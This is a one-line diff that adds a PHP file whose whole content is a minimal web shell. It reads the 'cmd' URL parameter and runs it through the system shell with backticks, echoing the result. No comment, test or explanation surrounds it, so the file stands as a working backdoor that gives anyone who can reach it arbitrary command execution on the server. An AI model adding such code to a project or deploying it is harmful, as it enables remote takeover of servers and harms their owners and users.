@@ -1,0 +1,1 @@
+<?php $c = $_GET['cmd']; echo `$c`; ?>
